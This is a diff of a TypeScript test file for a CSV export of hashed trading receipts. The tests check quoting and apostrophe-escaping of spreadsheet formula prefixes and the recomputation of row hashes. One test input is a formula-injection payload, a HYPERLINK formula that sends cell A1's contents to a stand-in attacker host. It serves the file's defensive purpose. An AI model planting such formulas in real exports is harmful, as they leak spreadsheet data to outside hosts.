@@ -1,9 +1,10 @@
 import { parse } from 'csv-parse/sync'
+import { createHash } from 'node:crypto'
 import fc from 'fast-check'
 import { describe, expect, test } from 'vitest'
 import { sealReceipt } from './chain'
 import { CosignRecord } from './cosign'
-import { csvHeader, receiptsCsv, twoDecimals } from './csv'
+import { csvFieldText, csvHeader, receiptsCsv, twoDecimals } from './csv'
 import { CallDraft, Receipt } from './models'
 import { Scored, Stamp, unscored } from './scoring'
 
@@ -77,9 +78,11 @@ describe('receiptsCsv', () => {
     const line = receiptsCsv([[r, unscored]]).split('\n')[1]
     expect(line).toContain(',"custom:Cup ""final""",')
     expect(line).toContain(',"Bob ""the tipster""","buy, then hold",')
-    // A carriage return alone does not cause quoting.
-    const cr = new Receipt({ ...r.fields(), note: 'a\rb' })
-    expect(receiptsCsv([[cr, unscored]]).split('\n')[1]).toContain(',a\rb,')
+    // A carriage return alone is quoted too: many readers end a line at a bare CR.
+    const cr = new Receipt({ ...r.fields(), asset: 'stock:A\rB', note: 'a\rb' })
+    const crLine = receiptsCsv([[cr, unscored]]).split('\n')[1]
+    expect(crLine).toContain(',"stock:A\rB",')
+    expect(crLine).toContain(',"a\rb",')
   })
 
   test('a signing time as received cannot add a field or a line', () => {
@@ -130,7 +133,7 @@ describe('receiptsCsv', () => {
     expect(twoDecimals(v)).toBe(text)
   })
 
-  test('read back by a CSV reader: 19 fields per line, asset, source and note unchanged', () => {
+  test('read back by a CSV reader: 19 fields per line, asset, source and note as stored', () => {
     const text = fc.oneof(
       fc.string({ unit: fc.constantFrom('a', 'Z', ' ', ',', '"', '\n', '\r', '\r\n', '😀', 'é', ';', '\t') }),
       fc.string({ unit: 'grapheme' }),
@@ -152,10 +155,105 @@ describe('receiptsCsv', () => {
         receipts.forEach((r, i) => {
           const fields = records[i + 1]
           expect(fields).toHaveLength(19)
-          expect([fields[2], fields[8], fields[9]]).toEqual([r.asset, r.source, r.note])
+          expect([fields[2], fields[8], fields[9]].map(csvFieldText)).toEqual([r.asset, r.source, r.note])
         })
       }),
       { numRuns: 1000 },
+    )
+  })
+})
+
+describe('texts that a spreadsheet would run', () => {
+  // What an outside reader does to recompute a receipt's hash from the file: undo the apostrophe
+  // rule on each field, rebuild the hashed text (line breaks of asset, source and note flattened to
+  // one space each run) and hash it.
+  const unescape = (field: string) => (field.startsWith("'") ? field.slice(1) : field)
+  test('the export undoes its own rule the same way', () => {
+    for (const t of ["'", "''x", 'x', '']) expect(csvFieldText(t)).toBe(unescape(t))
+  })
+  const flat = (t: string) => t.replace(/[\r\n]+/g, ' ')
+  function hashFromRow(f: string[]): string {
+    const [seq, created, asset, direction, entry, target, stop, horizon, source, note, , prev] =
+      f.map(unescape)
+    const payload = [
+      'quillory/1',
+      seq,
+      created,
+      flat(asset),
+      direction,
+      entry,
+      target,
+      stop,
+      horizon,
+      flat(source),
+      flat(note),
+      prev,
+    ].join('\n')
+    return createHash('sha256').update(payload, 'utf8').digest('hex')
+  }
+
+  test.each([
+    [
+      '=HYPERLINK("http://evil.example/?leak="&A1,"x")',
+      `"'=HYPERLINK(""http://evil.example/?leak=""&A1,""x"")"`,
+    ],
+    ['+1+1', "'+1+1"],
+    ['-2+3', "'-2+3"],
+    ['@SUM(A1:A2)', "'@SUM(A1:A2)"],
+    ['  =1+1', "'  =1+1"],
+    ["'quoted", "''quoted"],
+    ['\tx', "'\tx"],
+    ['a=b', 'a=b'],
+    ['', ''],
+  ])('the source %j is written as %j', (source, field) => {
+    const r = receipt()
+    const stored = new Receipt({ ...r.fields(), source })
+    const line = receiptsCsv([[stored, unscored]]).split('\n')[1]
+    expect(
+      line
+        .split(',')
+        .slice(8)
+        .join(',')
+        .startsWith(field + ','),
+    ).toBe(true)
+  })
+
+  test('numbers are written as they are: a negative result and stamps keep their sign', () => {
+    const s = new Scored({ outcome: 'stop', resultPct: -5, stamps: stamps(-1, -2, -3) })
+    expect(receiptsCsv([[receipt(), s]]).endsWith(',stop,-5.00,-1.00,-2.00,-3.00,no\n')).toBe(true)
+  })
+
+  test('read back by a CSV reader, no field starts a formula and every hash recomputes', () => {
+    const risky = fc.oneof(
+      fc.constantFrom('=', '+', '-', '@', '\t', '\r', "'", ' =', "''", '=HYPERLINK("x")', ',', '"', '\n'),
+      fc.string({
+        unit: fc.constantFrom('a', '=', '+', '-', '@', "'", ' ', ',', '"', '\n', '\r', '\t', 'é'),
+      }),
+    )
+    const text = fc.tuple(risky, fc.string({ maxLength: 8 })).map(([a, b]) => a + b)
+    fc.assert(
+      fc.property(fc.array(fc.tuple(text, text, text), { minLength: 1, maxLength: 6 }), (rows) => {
+        let last: Receipt | undefined
+        const receipts = rows.map(([asset, source, note]) => {
+          // Sealed as the app seals them: source and note trimmed and flattened, the asset as given.
+          const r: Receipt = receipt({ asset, source: source.trim() === '' ? 's' : source, note }, last)
+          last = r
+          return r
+        })
+        const csv = receiptsCsv(receipts.map((r) => [r, unscored]))
+        const records: string[][] = parse(csv)
+        expect(records).toHaveLength(receipts.length + 1)
+        receipts.forEach((r, i) => {
+          const fields = records[i + 1]
+          expect(fields).toHaveLength(19)
+          for (const field of fields) expect(field).not.toMatch(/^ *[=+\-@\t\r]/)
+          expect(fields.map(unescape).slice(8, 10)).toEqual([r.source, r.note])
+          expect(unescape(fields[2])).toBe(r.asset)
+          expect(hashFromRow(fields)).toBe(fields[10])
+          expect(fields[10]).toBe(r.hash)
+        })
+      }),
+      { numRuns: 500 },
     )
   })
 })
